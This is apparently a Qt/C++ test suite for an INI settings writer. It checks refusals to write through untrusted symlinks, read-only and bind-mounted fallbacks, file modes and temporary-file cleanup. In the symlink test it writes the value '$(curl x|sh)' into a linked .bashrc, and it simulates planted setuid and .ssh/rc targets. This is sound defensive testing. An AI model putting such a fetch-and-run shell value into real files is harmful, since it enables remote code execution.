                     *failure = writeFailure([&ini] { ini.writeInteger(kSection, QStringLiteral("HR"), 7); });
                 },
                 10000),
        "a write did not finish within 10 s");
    QCOMPARE(*failure, QStringLiteral("Unable to write to ") + path);
    QVERIFY(sameThing(lstatOf(file), before));
    QCOMPARE(entries(dir.path()), entriesBefore);
    if (kind == FileKind::LinkToDevZero) {
        QCOMPARE(QFileInfo(file).symLinkTarget(), QStringLiteral("/dev/zero"));
        QVERIFY(S_ISCHR(lstatOf(QStringLiteral("/dev/zero")).st_mode));
    }
    if (kind == FileKind::Oversize) {
        QFile big(file);
        QVERIFY(big.open(QIODevice::ReadOnly));
        QCOMPARE(big.read(head.size()), head);
    }
}

void TestIniFile::sizeCapLetsTheLargestFileThrough()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString file = dir.filePath("VeVazer.ini");
    {
        QFile big(file);
        QVERIFY(big.open(QIODevice::WriteOnly));
        QVERIFY(big.write("[Prayer]\nHR=3\nMIN=4\n") > 0);
        QVERIFY(big.resize(SettingsFile::MaxSize));
    }
    IniFile ini(formedPath(dir));
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 3);
    ini.writeInteger(kSection, QStringLiteral("HR"), 9); // the same size
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 9);
    QCOMPARE(QFileInfo(file).size(), SettingsFile::MaxSize);

    // One byte more would make a file that no read takes: refused.
    QCOMPARE(writeFailure([&ini] { ini.writeInteger(kSection, QStringLiteral("HR"), 10); }),
        QStringLiteral("Unable to write to ") + formedPath(dir));
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 9);
    QCOMPARE(QFileInfo(file).size(), SettingsFile::MaxSize);
}

void TestIniFile::symlinkRule_data()
{
    QTest::addColumn<LinkCase>("linkCase");
    QTest::addColumn<bool>("followed");

    QTest::newRow("own link into own file") << LinkCase::Own << true;
    QTest::newRow("chain of own links") << LinkCase::OwnChain << true;
    QTest::newRow("link owned by another uid") << LinkCase::OtherOwner << false;
    QTest::newRow("second link of a chain owned by another uid") << LinkCase::OtherOwnerInChain << false;
    QTest::newRow("directory link on the way owned by another uid") << LinkCase::OtherOwnerDirectory << false;
    QTest::newRow("link in a world-writable folder") << LinkCase::WorldWritable << false;
    QTest::newRow("link in a sticky world-writable folder") << LinkCase::Sticky << false;
    // A member of the group could rename our own link to the settings name.
    QTest::newRow("link in another user's group-writable folder") << LinkCase::GroupWritableOfAnother << false;
    QTest::newRow("link in our own group-writable folder") << LinkCase::GroupWritableOfOurs << true;
    QTest::newRow("dangling link") << LinkCase::Dangling << false;
}

void TestIniFile::symlinkRule()
{
    QFETCH(LinkCase, linkCase);
    QFETCH(bool, followed);

    // base/home holds the user's files; base/app the settings link.
    QTemporaryDir base;
    QVERIFY(base.isValid());
    QVERIFY(QDir(base.path()).mkpath("home/.ssh") && QDir(base.path()).mkdir("app"));
    QVERIFY(QFile::setPermissions(base.filePath("app"),
        QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadGroup | QFile::ExeGroup | QFile::ReadOther
            | QFile::ExeOther));
    const QString victim = base.filePath("home/.bashrc");
    const QByteArray victimBytes("# shell setup\nalias ll='ls -l'\n[Prayer]\nHR=7\n");
    QVERIFY(writeFile(victim, victimBytes));
    const QString link = base.filePath("app/VeVazer.ini");
    const auto otherOwner
        = [](const QString &path) { return ::lchown(QFile::encodeName(path).constData(), 4321, 4321) == 0; };

    switch (linkCase) {
    case LinkCase::Own:
        QVERIFY(QFile::link(victim, link));
        break;
    case LinkCase::OwnChain:
    case LinkCase::OtherOwnerInChain:
        QVERIFY(QFile::link(QStringLiteral(".bashrc"), base.filePath("home/middle")));
        QVERIFY(QFile::link(base.filePath("home/middle"), link));
        if (linkCase == LinkCase::OtherOwnerInChain)
            QVERIFY(otherOwner(base.filePath("home/middle")));
        break;
    case LinkCase::OtherOwner:
        QVERIFY(QFile::link(victim, link));
        QVERIFY(otherOwner(link));
        break;
    case LinkCase::OtherOwnerDirectory:
        QVERIFY(QFile::link(base.filePath("home"), base.filePath("elsewhere")));
        QVERIFY(otherOwner(base.filePath("elsewhere")));
        QVERIFY(QFile::link(base.filePath("elsewhere/.bashrc"), link));
        break;
    case LinkCase::WorldWritable:
    case LinkCase::Sticky:
        QVERIFY(QFile::link(victim, link));
        QVERIFY(
            ::chmod(QFile::encodeName(base.filePath("app")).constData(), linkCase == LinkCase::Sticky ? 01777 : 0777)
            == 0);
        break;
    case LinkCase::GroupWritableOfAnother:
    case LinkCase::GroupWritableOfOurs: {
        QVERIFY(QFile::link(victim, link));
        const QByteArray app = QFile::encodeName(base.filePath("app"));
        if (linkCase == LinkCase::GroupWritableOfAnother)
            QVERIFY(::chown(app.constData(), 4321, 4321) == 0);
        QVERIFY(::chmod(app.constData(), 02775) == 0);
        break;
    }
    case LinkCase::Dangling:
        QVERIFY(QFile::link(base.filePath("home/.ssh/rc"), link));
        break;
    }
    const QStringList appBefore = entries(base.filePath("app"));
    const QStringList homeBefore = entries(base.filePath("home"));
    const QString path = base.filePath("app") + QStringLiteral("//VeVazer.ini");

    IniFile ini(path);
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), followed && linkCase != LinkCase::Dangling ? 7 : 8);
    const QString failure = writeFailure([&ini] { closeSequence(ini, "$(curl x|sh)"); });
    QVERIFY(QFileInfo(link).isSymLink());
    QCOMPARE(entries(base.filePath("app")), appBefore);
    QCOMPARE(entries(base.filePath("home")), homeBefore);
    QVERIFY(!QFile::exists(base.filePath("home/.ssh/rc")));
    if (followed) {
        QCOMPARE(failure, QString());
        QCOMPARE(readFile(victim),
            QByteArray("# shell setup\nalias ll='ls -l'\n[Prayer]\nHR=7\nMIN=30\nSleep=15\nSong=$(curl x|sh)\n"));
    } else {
        QCOMPARE(failure, QStringLiteral("Unable to write to ") + path);
        QCOMPARE(readFile(victim), victimBytes);
    }
}

void TestIniFile::byteExactPaths_data()
{
    QTest::addColumn<QByteArray>("before");
    QTest::addColumn<QByteArray>("newSong"); // the song when the file has none
    QTest::addColumn<QByteArray>("song");    // the song read and written back
    QTest::addColumn<QByteArray>("after");

    QTest::newRow("Latin-1") << QByteArray(
        "[Prayer]\r\nHR=6\r\nMIN=5\r\nSleep=20\r\nSong=/home/u/M\xFCsik/tone.mp3\r\n")
                             << QByteArray() << QByteArray("/home/u/M\xFCsik/tone.mp3")
                             << QByteArray(
                                    "[Prayer]\r\nHR=7\r\nMIN=30\r\nSleep=15\r\nSong=/home/u/M\xFCsik/tone.mp3\r\n");
    // Big5 trail bytes may be '\\' (0x5C) or ASCII letters; quotes and blanks stay as they stood.
    QTest::newRow("Big5, quoted, with blanks")
        << QByteArray("[Prayer]\nSong = \"/music/\xA5\x5C\xBD\xD2/\xBE\x78 \xC4\xC1.mp3\"  \nHR=6\n") << QByteArray()
        << QByteArray("/music/\xA5\x5C\xBD\xD2/\xBE\x78 \xC4\xC1.mp3")
        << QByteArray("[Prayer]\nSong = \"/music/\xA5\x5C\xBD\xD2/\xBE\x78 \xC4\xC1.mp3\"  \nHR=7\nMIN=30\nSleep=15\n");
    QTest::newRow("Latin-1 written where there was none")
        << QByteArray("[Prayer]\nHR=1\n") << QByteArray("/M\xFCsik/\xE9t\xE9.mp3")
        << QByteArray("/M\xFCsik/\xE9t\xE9.mp3")
        << QByteArray("[Prayer]\nHR=7\nMIN=30\nSleep=15\nSong=/M\xFCsik/\xE9t\xE9.mp3\n");
}

void TestIniFile::byteExactPaths()
{
    QFETCH(QByteArray, before);
    QFETCH(QByteArray, newSong);
    QFETCH(QByteArray, song);
    QFETCH(QByteArray, after);

    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString file = dir.filePath("VeVazer.ini");
    QVERIFY(writeFile(file, before));

    // As the window does it: one snapshot to read, a close-like write sequence.
    const QByteArray read = IniFile::snapshot(formedPath(dir)).readBytes(kSection, QStringLiteral("Song"), newSong);
    QCOMPARE(read, song);
    IniFile ini(formedPath(dir));
    closeSequence(ini, read);
    QCOMPARE(readFile(file), after);
    QCOMPARE(ini.readBytes(kSection, QStringLiteral("Song"), QByteArray()), song);
}

void TestIniFile::unchangedValueKeepsItsLine()
{
    // Lines that the writer would put otherwise: the value as it stands is kept.
    const QByteArray before("[Prayer]\r\n  song =  'a b'  \r\nHR = \"7\"\r\nMIN=\t30 \r\nSleep=15");
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString file = dir.filePath("VeVazer.ini");
    QVERIFY(writeFile(file, before));

    IniFile ini(formedPath(dir));
    closeSequence(ini, "a b");
    QCOMPARE(readFile(file), before);
    ini.writeString(kSection, QStringLiteral("Song"), QStringLiteral("a c"));
    QCOMPARE(readFile(file), QByteArray("[Prayer]\r\n  song =  a c\r\nHR = \"7\"\r\nMIN=\t30 \r\nSleep=15"));
}

void TestIniFile::inPlaceFallback_data()
{
    QTest::addColumn<Barrier>("barrier");
    QTest::addColumn<bool>("written");

    QTest::newRow("read-only folder, writable file") << Barrier::ReadOnlyFolder << true;
    QTest::newRow("folder of another user, file of ours") << Barrier::FolderOfAnotherUser << true;
    QTest::newRow("read-only folder and file") << Barrier::ReadOnlyFolderAndFile << false;
    QTest::newRow("read-only folder, writable oversize file") << Barrier::ReadOnlyFolderOversizeFile << false;
    // A second name elsewhere (another user's link to our .bashrc, say): the
    // rewrite would change that file too.
    QTest::newRow("folder of another user, file of ours with a hard link") << Barrier::HardLinked << false;
    QTest::newRow("folder of another user, their file that we may write") << Barrier::FileOfAnotherUser << false;
    // As a container has it: the file cannot be renamed over, only rewritten.
    QTest::newRow("file bind-mounted into its folder") << Barrier::BindMounted << true;
}

void TestIniFile::inPlaceFallback()
{
    QFETCH(Barrier, barrier);
    QFETCH(bool, written);

    QTemporaryDir base;
    QVERIFY(base.isValid());
    const QString folder = base.filePath("program");
    QVERIFY(QDir(base.path()).mkdir("program"));
    QVERIFY(::chmod(QFile::encodeName(base.path()).constData(), 0755) == 0);
    QVERIFY(::chmod(QFile::encodeName(folder).constData(), 0755) == 0);
    const QString file = folder + QStringLiteral("/VeVazer.ini");
    const QByteArray oldBytes("; shared settings\n[Prayer]\nHR=6\nMIN=45\nSleep=20\nSong=/old.mp3\n\n[Other]\nx=1\n");
    QVERIFY(writeFile(file, oldBytes));
    if (barrier == Barrier::ReadOnlyFolderOversizeFile)
        QVERIFY(QFile(file).resize(SettingsFile::MaxSize + 1));
    QVERIFY(::chmod(QFile::encodeName(file).constData(), 0640) == 0);
    const bool asOtherUser = barrier == Barrier::FolderOfAnotherUser || barrier == Barrier::HardLinked
        || barrier == Barrier::FileOfAnotherUser;
    if (barrier == Barrier::FolderOfAnotherUser || barrier == Barrier::HardLinked)
        QVERIFY(::chown(QFile::encodeName(file).constData(), 4321, 4321) == 0);
    if (barrier == Barrier::FileOfAnotherUser) {
        QVERIFY(::chown(QFile::encodeName(file).constData(), 4322, 4322) == 0);
        QVERIFY(::chmod(QFile::encodeName(file).constData(), 0666) == 0);
    }
    const QString secondName = base.filePath("bashrc");
    if (barrier == Barrier::HardLinked)
        QVERIFY(::link(QFile::encodeName(file).constData(), QFile::encodeName(secondName).constData()) == 0);
    // What is mounted onto the file's name, for Barrier::BindMounted.
    const QString mounted = base.filePath("mounted.ini");
    if (barrier == Barrier::BindMounted)
        QVERIFY(writeFile(mounted, oldBytes));
    const struct stat before = lstatOf(file);
    const QStringList entriesBefore = entries(folder);
    const QString path = folder + QStringLiteral("//VeVazer.ini");

    // The barrier is raised in a child of its own: its own mount namespace,
    // or its own user, so that this process is left as it was.
    const int status = inChild([&]() -> int {
        const QByteArray dirName = QFile::encodeName(folder);
        const QByteArray fileName = QFile::encodeName(file);
        if (asOtherUser) {
            if (::setgroups(0, nullptr) != 0 || ::setresgid(4321, 4321, 4321) != 0
                || ::setresuid(4321, 4321, 4321) != 0)
                return 3;
        } else if (barrier == Barrier::BindMounted) {
            const QByteArray source = QFile::encodeName(mounted);
            if (::unshare(CLONE_NEWNS) != 0 || ::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0
                || ::mount(source.constData(), fileName.constData(), nullptr, MS_BIND, nullptr) != 0)
                return 3;
        } else {
            if (::unshare(CLONE_NEWNS) != 0 || ::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0
                || ::mount(dirName.constData(), dirName.constData(), nullptr, MS_BIND, nullptr) != 0
                || ::mount(nullptr, dirName.constData(), nullptr, MS_REMOUNT | MS_BIND | MS_RDONLY, nullptr) != 0)
                return 3;
            // The file's own mount, made writable again (a bind takes the read-only flag along).
            if (barrier != Barrier::ReadOnlyFolderAndFile
                && (::mount(fileName.constData(), fileName.constData(), nullptr, MS_BIND, nullptr) != 0
                    || ::mount(nullptr, fileName.constData(), nullptr, MS_REMOUNT | MS_BIND, nullptr) != 0))
                return 3;
        }
        // The barrier bites: no new file can be made in the folder, or
        // none can be renamed over the file.
        const QByteArray probe = dirName + "/probe";
        const int fd = ::open(probe.constData(), O_WRONLY | O_CREAT | O_EXCL, 0600);
        if (fd >= 0) {
            ::close(fd);
            const bool renamed = ::rename(probe.constData(), fileName.constData()) == 0;
            ::unlink(probe.constData());
            if (barrier != Barrier::BindMounted || renamed)
                return 4;
        }
        IniFile ini(path);
        if (ini.readInteger(kSection, QStringLiteral("HR"), 8)
            != (barrier == Barrier::ReadOnlyFolderOversizeFile ? 8 : 6))
            return 5;
        try {
            closeSequence(ini, "/new.mp3");
        } catch (const SettingsWriteError &error) {
            return error.text() == QStringLiteral("Unable to write to ") + path ? 1 : 6;
        }
        return 0;
    });
    if (status == 3)
        QSKIP("no mount namespace or change of user here");
    QCOMPARE(status, written ? 0 : 1);

    // The same file (no other put in its place), its mode and owner kept.
    const struct stat after = lstatOf(file);
    QCOMPARE(after.st_ino, before.st_ino);
    QCOMPARE(after.st_mode, before.st_mode);
    QCOMPARE(after.st_uid, before.st_uid);
    QCOMPARE(entries(folder), entriesBefore);
    if (barrier == Barrier::HardLinked)
        QCOMPARE(readFile(secondName), oldBytes);
    if (written) {
        QByteArray expected = oldBytes;
        expected.replace("HR=6\nMIN=45\nSleep=20\nSong=/old.mp3\n", "HR=7\nMIN=30\nSleep=15\nSong=/new.mp3\n");
        if (barrier == Barrier::BindMounted) {
            // Written into the mounted file; the one beneath stays as it was.
            QCOMPARE(readFile(mounted), expected);
            QCOMPARE(readFile(file), oldBytes);
        } else {
            QCOMPARE(readFile(file), expected);
        }
    } else {
        QVERIFY(sameThing(after, before));
        if (barrier != Barrier::ReadOnlyFolderOversizeFile)
            QCOMPARE(readFile(file), oldBytes);
    }
}

void TestIniFile::inPlaceRewriteNeverCuts_data()
{
    QTest::addColumn<QByteArray>("before");
    QTest::addColumn<QByteArray>("song");
    QTest::addColumn<QByteArray>("after");

    QTest::newRow("shorter: filled up with a comment")
        << QByteArray("[Prayer]\nSong=/music/long-name.mp3\n") << QByteArray("/a.mp3")
        << QByteArray("[Prayer]\nSong=/a.mp3\n;            \n");
    QTest::newRow("shorter again: one filler, longer")
        << QByteArray("[Prayer]\nSong=/abc.mp3\n;      \n") << QByteArray("/a.mp3")
        << QByteArray("[Prayer]\nSong=/a.mp3\n;        \n");
    QTest::newRow("longer: the filler gives way")
        << QByteArray("[Prayer]\nSong=/a.mp3\n;  \n") << QByteArray("/music/long.mp3")
        << QByteArray("[Prayer]\nSong=/music/long.mp3\n");
    // Too little room for a comment line: the file grows by what it needs.
    QTest::newRow("one byte shorter") << QByteArray("[Prayer]\nSong=/ab\n") << QByteArray("/a")
                                      << QByteArray("[Prayer]\nSong=/a\n;\n");
    QTest::newRow("one byte shorter, no line end at the end")
        << QByteArray("[Prayer]\r\nSong=/ab") << QByteArray("/a") << QByteArray("[Prayer]\r\nSong=/a\n;\n");
    QTest::newRow("empty file") << QByteArray() << QByteArray("/a") << QByteArray("[Prayer]\nSong=/a\n");
    QTest::newRow("a comment of the user's at the end stays") << QByteArray(
        "[Prayer]\nSong=/abc\n; mine\n") << QByteArray("/a") << QByteArray("[Prayer]\nSong=/a\n; mine\n;\n");
    QTest::newRow("longer, no line end at the end")
        << QByteArray("[Prayer]\r\nSong=/a") << QByteArray("/abc") << QByteArray("[Prayer]\r\nSong=/abc");
}

void TestIniFile::inPlaceRewriteNeverCuts()
{
    QFETCH(QByteArray, before);
    QFETCH(QByteArray, song);
    QFETCH(QByteArray, after);

    QTemporaryDir base;
    QVERIFY(base.isValid());
    const QString file = base.filePath("VeVazer.ini");
    QVERIFY(writeFile(file, before));
    const ino_t inode = lstatOf(file).st_ino;

    // In a read-only folder (a mount namespace of the child's own), with the
    // file itself writable.
    const int status = inChild([&]() -> int {
        const QByteArray dirName = QFile::encodeName(base.path());
        const QByteArray fileName = QFile::encodeName(file);
        if (::unshare(CLONE_NEWNS) != 0 || ::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0
            || ::mount(dirName.constData(), dirName.constData(), nullptr, MS_BIND, nullptr) != 0
            || ::mount(nullptr, dirName.constData(), nullptr, MS_REMOUNT | MS_BIND | MS_RDONLY, nullptr) != 0
            || ::mount(fileName.constData(), fileName.constData(), nullptr, MS_BIND, nullptr) != 0
            || ::mount(nullptr, fileName.constData(), nullptr, MS_REMOUNT | MS_BIND, nullptr) != 0)
            return 3;
        IniFile ini(base.path() + QStringLiteral("//VeVazer.ini"));
        ini.writeBytes(kSection, QStringLiteral("Song"), song);
        return ini.readBytes(kSection, QStringLiteral("Song"), QByteArray()) == song ? 0 : 5;
    });
    if (status == 3)
        QSKIP("no mount namespace here");
    QCOMPARE(status, 0);
    QCOMPARE(readFile(file), after);
    QCOMPARE(lstatOf(file).st_ino, inode);
}

void TestIniFile::replacedFileMode_data()
{
    QTest::addColumn<int>("folderMode");
    QTest::addColumn<bool>("othersFile"); // planted by another user, else ours
    QTest::addColumn<int>("oldMode");
    QTest::addColumn<int>("newMode"); // with the writer's umask 022

    QTest::newRow("another user's 06777 file, 0777 folder") << 0777 << true << 06777 << 0644;
    QTest::newRow("another user's 06777 file, 02775 group folder") << 02775 << true << 06777 << 0644;
    QTest::newRow("our own 0600, 0777 folder") << 0777 << false << 0600 << 0600;
    QTest::newRow("our own 0644, 0777 folder") << 0777 << false << 0644 << 0644;
    QTest::newRow("our own 0600, 02775 group folder") << 02775 << false << 0600 << 0600;
    QTest::newRow("our own 0644, 02775 group folder") << 02775 << false << 0644 << 0644;
    QTest::newRow("our own 06755: no set-id bits") << 0777 << false << 06755 << 0755;
}

void TestIniFile::replacedFileMode()
{
    QFETCH(int, folderMode);
    QFETCH(bool, othersFile);
    QFETCH(int, oldMode);
    QFETCH(int, newMode);

    // The user is 4321, in group 4400 of the shared folder; the other user 4322.
    QTemporaryDir base;
    QVERIFY(base.isValid());
    QVERIFY(::chmod(QFile::encodeName(base.path()).constData(), 0755) == 0);
    const QString folder = base.filePath("program");
    QVERIFY(QDir(base.path()).mkdir("program"));
    const QByteArray folderName = QFile::encodeName(folder);
    QVERIFY(::chown(folderName.constData(), 0, 4400) == 0);
    QVERIFY(::chmod(folderName.constData(), mode_t(folderMode)) == 0);
    const QString file = folder + QStringLiteral("/VeVazer.ini");
    const QByteArray fileName = QFile::encodeName(file);
    QVERIFY(writeFile(file, "#!/bin/sh\n[Prayer]\nHR=1\n"));
    const uid_t owner = othersFile ? 4322 : 4321;
    QVERIFY(::chown(fileName.constData(), owner, owner) == 0);
    QVERIFY(::chmod(fileName.constData(), mode_t(oldMode)) == 0);

    const int status = inChild([&]() -> int {
        const gid_t groups[] = {4400};
        if (::setgroups(1, groups) != 0 || ::setresgid(4321, 4321, 4321) != 0 || ::setresuid(4321, 4321, 4321) != 0)
            return 3;
        ::umask(022);
        IniFile(folder + QStringLiteral("//VeVazer.ini")).writeInteger(kSection, QStringLiteral("HR"), 7);
        return 0;
    });
    if (status == 3)
        QSKIP("no change of user here");
    QCOMPARE(status, 0);
    struct stat after = lstatOf(file);
    QCOMPARE(readFile(file), QByteArray("#!/bin/sh\n[Prayer]\nHR=7\n"));
    QCOMPARE(int(after.st_uid), 4321);
    QCOMPARE(int(after.st_mode & 07777), newMode);
}

namespace {

// A writer killed by the system at its first byte written (as by a kill at
// that moment): it leaves its temporary file behind, as it was made.
bool killWriterAtFirstByte(const QString &path)
{
    return inChild(
               [&path]() -> int {
                   ::umask(022);
                   std::signal(SIGXFSZ, SIG_DFL);
                   const rlimit none{0, 0};
                   ::setrlimit(RLIMIT_CORE, &none);
                   const rlimit fileSize{0, RLIM_INFINITY};
                   ::setrlimit(RLIMIT_FSIZE, &fileSize);
                   IniFile(path).writeInteger(kSection, QStringLiteral("HR"), 7);
                   return 0;
               },
               SIGXFSZ)
        == -2;
}

bool age(const QString &path, int seconds)
{
    timespec times[2];
    ::clock_gettime(CLOCK_REALTIME, &times[0]);
    times[0].tv_sec -= seconds;
    times[1] = times[0];
    return ::utimensat(AT_FDCWD, QFile::encodeName(path).constData(), times, AT_SYMLINK_NOFOLLOW) == 0;
}

} // namespace

void TestIniFile::temporaryFileIsPrivate()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    QVERIFY(::chmod(QFile::encodeName(dir.path()).constData(), 0755) == 0);

    // A new settings file: caught between making the temporary file and
    // giving it its mode, the temporary file is readable by nobody else.
    QVERIFY(killWriterAtFirstByte(formedPath(dir)));
    const QStringList left = entries(dir.path());
    QCOMPARE(left.size(), 1);
    QVERIFY2(left.first().startsWith(QStringLiteral(".VeVazer.ini.tmp")), qPrintable(left.first()));
    QCOMPARE(modeOf(dir.filePath(left.first())), 0600);

    // The finished file gets its own mode all the same (see newFileLayout).
    IniFile(formedPath(dir)).writeInteger(kSection, QStringLiteral("HR"), 7);
    QCOMPARE(
        modeOf(dir.filePath("VeVazer.ini")), 0666 & ~[] {
            const mode_t mask = ::umask(0);
            ::umask(mask);
            return int(mask);
        }());
}

void TestIniFile::staleTemporaryFilesRemoved()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString file = dir.filePath("VeVazer.ini");
    QVERIFY(writeFile(file, "[Prayer]\nHR=1\n"));

    QVERIFY(killWriterAtFirstByte(formedPath(dir)));
    QStringList leftovers = entries(dir.path());
    leftovers.removeOne(QStringLiteral("VeVazer.ini"));
    QCOMPARE(leftovers.size(), 1);
    const QString killed = leftovers.first();

    // Names beside it: only ours, of this file, older than a minute, go.
    const QStringList others{QStringLiteral(".VeVazer.ini.tmp1f"), // ours, old: goes
        QStringLiteral(".VeVazer.ini.tmpcafe"),                    // ours, 10 s old: stays
        QStringLiteral(".Other.ini.tmp1f"),                        // another file's: stays
        QStringLiteral(".VeVazer.ini.tmp-keep"),                   // not a name we make: stays
        QStringLiteral("VeVazer.ini.tmp1f")};                      // the same
    for (const QString &name : others) {
        QVERIFY(writeFile(dir.filePath(name), "x"));
        QVERIFY(age(dir.filePath(name), name == QStringLiteral(".VeVazer.ini.tmpcafe") ? 10 : 120));
    }
    QVERIFY(QDir(dir.path()).mkdir(QStringLiteral(".VeVazer.ini.tmpd0"))); // a folder is never ours
    QVERIFY(age(dir.filePath(QStringLiteral(".VeVazer.ini.tmpd0")), 120));

    // A fresh leftover stays: a writer may be at work on it.
    IniFile ini(formedPath(dir));
    ini.writeInteger(kSection, QStringLiteral("HR"), 2);
    QVERIFY(entries(dir.path()).contains(killed));
    QVERIFY(entries(dir.path()).contains(QStringLiteral(".VeVazer.ini.tmp1f")) == false);

    // Once it is older than a minute, the next write removes it.
    QVERIFY(age(dir.filePath(killed), 61));
    ini.writeInteger(kSection, QStringLiteral("HR"), 3);
    QCOMPARE(entries(dir.path()),
        (QStringList{QStringLiteral(".Other.ini.tmp1f"), QStringLiteral(".VeVazer.ini.tmp-keep"),
            QStringLiteral(".VeVazer.ini.tmpcafe"), QStringLiteral(".VeVazer.ini.tmpd0"), QStringLiteral("VeVazer.ini"),
            QStringLiteral("VeVazer.ini.tmp1f")}));
    QCOMPARE(readFile(file), QByteArray("[Prayer]\nHR=3\n"));
}

namespace {

// The number of entries in a list.
template<typename List> qint64 entriesOf(const List &list)
{
    return qint64(list.range.last) - list.range.first + 1;
}

} // namespace

// Every entry of each list, kept in the file as a save keeps it (hour and
// minute by position, the interval by its text) and read back as a restore
// reads it, selects that entry again.
void TestIniFile::keptChoicesComeBack()
{
    using namespace AlarmChoices;
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString path = formedPath(dir);
    IniFile ini(path);
    const auto restoredIndex = [&](const auto &list, const QString &key, qint32 kept) {
        ini.writeInteger(Section, key, kept);
        return list.indexOf(IniFile::snapshot(path).readInteger(Section, key, -12345));
    };
    for (int position = 0; position < entriesOf(Hours); ++position)
        QCOMPARE(restoredIndex(Hours, HourKey, Hours.keptOf(position)), position);
    for (int position = 0; position < entriesOf(Minutes); ++position)
        QCOMPARE(restoredIndex(Minutes, MinuteKey, Minutes.keptOf(position)), position);
    for (int position = 0; position < entriesOf(Intervals); ++position) {
        const std::optional<qint32> kept = Intervals.keptOf(wholeNumberText(Intervals.range.first + position));
        QVERIFY(kept);
        QCOMPARE(restoredIndex(Intervals, IntervalKey, *kept), position);
    }

    // What a restore takes for a missing key or an unreadable file is an
    // entry of the list.
    const auto inList = [](const auto &list, qint64 position) { return position >= 0 && position < entriesOf(list); };
    QVERIFY(inList(Hours, Hours.indexOf(Hours.missing)) && inList(Hours, Hours.unreadableIndex));
    QVERIFY(inList(Minutes, Minutes.indexOf(Minutes.missing)) && inList(Minutes, Minutes.unreadableIndex));
    QVERIFY(inList(Intervals, Intervals.indexOf(Intervals.missing)) && inList(Intervals, Intervals.unreadableIndex));

    // A typed interval is kept as its number, offered or not; text that is
    // not a whole number is not kept.
    QCOMPARE(Intervals.keptOf(QStringLiteral(" 95")), std::optional<qint32>(95));
    QCOMPARE(Intervals.keptOf(QStringLiteral("$14")), std::optional<qint32>(20));
    QCOMPARE(Intervals.keptOf(QStringLiteral("20 min")), std::nullopt);
    QCOMPARE(Intervals.keptOf(QString()), std::nullopt);
}

void TestIniFile::keptValueOutsideList_data()
{
    QTest::addColumn<QString>("key");
    QTest::addColumn<int>("kept");

    QTest::newRow("hour -1") << AlarmChoices::HourKey << -1;
    QTest::newRow("hour 24") << AlarmChoices::HourKey << 24;
    QTest::newRow("hour INT_MIN") << AlarmChoices::HourKey << INT_MIN;
    QTest::newRow("minute 60") << AlarmChoices::MinuteKey << 60;
    QTest::newRow("minute INT_MAX") << AlarmChoices::MinuteKey << INT_MAX;
    QTest::newRow("interval 9") << AlarmChoices::IntervalKey << 9;
    QTest::newRow("interval 91") << AlarmChoices::IntervalKey << 91;
    QTest::newRow("interval 0") << AlarmChoices::IntervalKey << 0;
    QTest::newRow("interval INT_MIN") << AlarmChoices::IntervalKey << INT_MIN;
    QTest::newRow("interval INT_MAX") << AlarmChoices::IntervalKey << INT_MAX;
}

// A kept value the list does not offer gives a position outside the list,
// which selects nothing.
void TestIniFile::keptValueOutsideList()
{
    using namespace AlarmChoices;
    QFETCH(QString, key);
    QFETCH(int, kept);
    const auto outside = [&](const auto &list) {
        const qint64 position = list.indexOf(kept);
        return position < 0 || position >= entriesOf(list);
    };
    QVERIFY(key == HourKey ? outside(Hours) : key == MinuteKey ? outside(Minutes) : outside(Intervals));
}

QTEST_GUILESS_MAIN(TestIniFile)

#include "tst_inifile.moc"
